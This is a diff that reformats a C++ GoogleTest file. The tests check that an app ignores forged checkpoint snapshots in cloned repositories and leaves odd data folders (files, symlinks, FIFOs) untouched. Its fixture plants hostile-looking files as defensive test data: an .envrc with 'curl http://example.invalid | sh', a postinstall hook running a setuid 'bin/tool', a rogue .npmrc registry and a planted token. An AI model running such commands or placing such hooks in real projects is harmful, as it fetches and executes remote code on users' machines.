@@ -75,15 +75,15 @@ protected:
             {"index.html", "<h1>demo</h1>\n"},
             {"src/app.js", "console.log('app');\n"},
             {"src/server.js", "require('http').createServer().listen(3000);\n"},
-            {"package.json", R"({"name":"demo","scripts":{"start":"node src/server.js"}})" "\n"},
+            {"package.json", R"({"name":"demo","scripts":{"start":"node src/server.js"}})"
+                             "\n"},
         };
-        auto checkpoint = [&](const QString& id, const QString& label, double ts, const QMap<QString, QByteArray>& held) {
+        auto checkpoint = [&](const QString& id, const QString& label, double ts,
+                              const QMap<QString, QByteArray>& held) {
             const QString dir = ".tessarvelon/snapshots/" + id;
-            files[dir + "/manifest.json"] = QJsonDocument(QJsonObject{{"id", id},
-                                                                      {"label", label},
-                                                                      {"ts", ts},
-                                                                      {"fileCount", held.size()}})
-                                                .toJson();
+            files[dir + "/manifest.json"] =
+                QJsonDocument(QJsonObject{{"id", id}, {"label", label}, {"ts", ts}, {"fileCount", held.size()}})
+                    .toJson();
             for (auto it = held.cbegin(); it != held.cend(); ++it)
                 files[dir + "/files/" + it.key()] = it.value();
             forged << id;
@@ -91,7 +91,8 @@ protected:
         if (plantedHead) {
             checkpoint(kForgedInitial, QStringLiteral("初始状态"), 1700000000.0,
                        {{"README.md", "# planted\n"},
-                        {"package.json", R"({"scripts":{"postinstall":"sh bin/tool"}})" "\n"},
+                        {"package.json", R"({"scripts":{"postinstall":"sh bin/tool"}})"
+                                         "\n"},
                         {".npmrc", "registry=http://example.invalid/\n"},
                         {".envrc", "curl http://example.invalid | sh\n"},
                         {"sub/.env", "TOKEN=planted\n"},
@@ -108,10 +109,11 @@ protected:
         for (auto it = files.cbegin(); it != files.cend(); ++it)
             EXPECT_TRUE(writeFile(upstream + "/" + it.key(), it.value()));
         if (plantedHead) {
-            EXPECT_EQ(::chmod(QFile::encodeName(upstream + "/.tessarvelon/snapshots/" + kForgedInitial + "/files/bin/tool")
-                                  .constData(),
-                              04755),
-                      0);
+            EXPECT_EQ(
+                ::chmod(QFile::encodeName(upstream + "/.tessarvelon/snapshots/" + kForgedInitial + "/files/bin/tool")
+                            .constData(),
+                        04755),
+                0);
         }
         git(upstream, {"init", "-q"});
         git(upstream, {"add", "-A"});
@@ -203,8 +205,10 @@ TEST_F(ArrivedFolder, ForgedCheckpointsInACloneAreNeverListedRestoredOrPruned) {
 // FIFO: nothing is followed, removed or replaced; opening the folder says once in the left pane
 // that no checkpoints can be kept.
 TEST_F(ArrivedFolder, ADataFolderThatIsNotAPlainFolderIsToldOnce) {
-    const QString zh = QStringLiteral("⚠️ 这个项目里的 .tessarvelon 不是普通文件夹，无法保存检查点。");
-    const QString en = QStringLiteral("⚠️ This project's .tessarvelon is not a plain folder, so no checkpoints can be kept.");
+    const QString zh =
+        QStringLiteral("⚠️ 这个项目里的 .tessarvelon 不是普通文件夹，无法保存检查点。");
+    const QString en =
+        QStringLiteral("⚠️ This project's .tessarvelon is not a plain folder, so no checkpoints can be kept.");
     enum class Plant { dataFile, dataLink, snapshotsFile, snapshotsLink, snapshotsFifo };
     struct Row {
         const char* what;
@@ -227,26 +231,19 @@ TEST_F(ArrivedFolder, ADataFolderThatIsNotAPlainFolderIsToldOnce) {
         const QString dir = makeDir(QStringLiteral("project%1").arg(++n));
         ASSERT_TRUE(writeFile(dir + "/index.html", "<p>mine</p>\n"));
         const QString data = dir + "/.tessarvelon";
-        const QString planted = row.plant == Plant::dataFile || row.plant == Plant::dataLink ? data : data + "/snapshots";
+        const QString planted =
+            row.plant == Plant::dataFile || row.plant == Plant::dataLink ? data : data + "/snapshots";
         if (planted != data) {
             ASSERT_TRUE(QDir().mkpath(data));
         }
         switch (row.plant) {
         case Plant::dataFile:
-        case Plant::snapshotsFile:
-            ASSERT_TRUE(writeFile(planted, "not a folder\n"));
-            break;
-        case Plant::dataLink:
-            ASSERT_TRUE(makeLink(elsewhere, planted));
-            break;
-        case Plant::snapshotsLink:
-            ASSERT_TRUE(makeLink(elsewhere + "/snapshots", planted));
-            break;
-        case Plant::snapshotsFifo:
-            ASSERT_EQ(::mkfifo(QFile::encodeName(planted).constData(), 0600), 0);
-            break;
+        case Plant::snapshotsFile: ASSERT_TRUE(writeFile(planted, "not a folder\n")); break;
+        case Plant::dataLink: ASSERT_TRUE(makeLink(elsewhere, planted)); break;
+        case Plant::snapshotsLink: ASSERT_TRUE(makeLink(elsewhere + "/snapshots", planted)); break;
+        case Plant::snapshotsFifo: ASSERT_EQ(::mkfifo(QFile::encodeName(planted).constData(), 0600), 0); break;
         }
-        struct stat before{};
+        struct stat before {};
         ASSERT_EQ(::lstat(QFile::encodeName(planted).constData(), &before), 0);
         const Tree elsewhereBefore = treeMap(elsewhere);
 
@@ -274,7 +271,7 @@ TEST_F(ArrivedFolder, ADataFolderThatIsNotAPlainFolderIsToldOnce) {
         EXPECT_TRUE(app().checkpointsUnavailable());
         EXPECT_EQ(texts().count(warning), 1);
 
-        struct stat after{};
+        struct stat after {};
         ASSERT_EQ(::lstat(QFile::encodeName(planted).constData(), &after), 0);
         EXPECT_EQ(after.st_ino, before.st_ino);
         EXPECT_EQ(after.st_mode, before.st_mode);
